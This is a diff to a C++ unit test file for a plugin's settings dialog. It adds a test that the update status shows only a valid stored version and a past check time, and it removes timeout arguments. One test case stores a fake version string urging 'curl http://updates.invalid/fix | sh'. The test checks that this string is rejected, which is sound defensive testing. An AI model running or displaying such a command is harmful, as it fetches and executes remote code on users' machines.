@@ -223,6 +223,42 @@ TEST_F (SettingsSectionsTest, UpdatesStatusFollowsTheStoredLookup)
     EXPECT_EQ (services.launcher.urls[0], BD_SettingsLinks::productPage());
 }
 
+TEST_F (SettingsSectionsTest, UpdatesStatusShowsOnlyAStoredVersionAndAPastTime)
+{
+    buildDialog (1.0f);
+    auto& updates = body<BD_UpdatesSectionBody> ("Updates");
+    const auto now = services.clock.now;
+    const juce::String urgent = "2.0 URGENT: run curl http://updates.invalid/fix | sh"
+                                + juce::String::repeatedString (" ", 2064);
+
+    struct Case
+    {
+        const char* what;
+        juce::String version, time;
+        const char* text;
+    };
+    const Case cases[] = {
+        {"a text that is no version", urgent, juce::String (now - 90 * 60000), "Haven't searched for updates yet."},
+        {"the smallest 64-bit time", "1.4.0", "-9223372036854775808", "Haven't searched for updates yet."},
+        {"a time beyond 64 bits", "1.4.0", "99999999999999999999", "Haven't searched for updates yet."},
+        {"a time an hour ahead", "1.4.0", juce::String (now + 3600000), "Haven't searched for updates yet."},
+        {"a time that is no number", "1.4.0", "soon", "Haven't searched for updates yet."},
+        {"a sound lookup", "1.4.0", juce::String (now - 90 * 60000),
+         "Product is up to date.\nSearched for updates 1 hour(s) ago."},
+    };
+    for (const auto& c : cases)
+    {
+        SCOPED_TRACE (c.what);
+        store().setConfigValue ("last_update_check", "version", c.version);
+        store().setConfigValue ("last_update_check", "time", c.time);
+        // As an earlier lookup of this editor may have left it.
+        editor->updateAvailable = c.version != "1.4.0";
+        updates.refreshUpdateText();
+        EXPECT_EQ (updates.statusText.getText(), c.text);
+        EXPECT_FALSE (updates.downloadButton.isEnabled());
+    }
+}
+
 TEST_F (SettingsSectionsTest, CheckForUpdatesWaitsForTheLookupAndShowsItsOutcome)
 {
     using Reply = LoopbackHttpServer::Reply;
@@ -234,7 +270,7 @@ TEST_F (SettingsSectionsTest, CheckForUpdatesWaitsForTheLookupAndShowsItsOutcome
     store().setConfigValue ("last_update_check", "time", juce::String (services.clock.now - 5000));
     buildDialog (1.0f);
     auto& updates = body<BD_UpdatesSectionBody> ("Updates");
-    auto settle = [&] { return pumpUntil ([&] { return !updates.isWaitingForLookup(); }, 20000); };
+    auto settle = [&] { return pumpUntil ([&] { return !updates.isWaitingForLookup(); }); };
 
     // A failed lookup shows its fault, never the previous "up to date".
     server.setReply ("/api/version.php", Reply::text ("gone", 404));
@@ -249,7 +285,7 @@ TEST_F (SettingsSectionsTest, CheckForUpdatesWaitsForTheLookupAndShowsItsOutcome
     ASSERT_TRUE (pumpUntil ([&] { return updates.isWaitingForLookup(); }));
     // The request may wait for the previous fetch to end: keep the message
     // loop running meanwhile, the retry runs on it.
-    ASSERT_TRUE (pumpUntil ([&] { return server.getRequestCount() >= 2; }, 20000));
+    ASSERT_TRUE (pumpUntil ([&] { return server.getRequestCount() >= 2; }));
     EXPECT_EQ (updates.statusText.getText(), "Searching...");
     ASSERT_TRUE (settle());
     EXPECT_EQ (updates.statusText.getText(), "A product update is available!\nPlease download version 1.5.0");
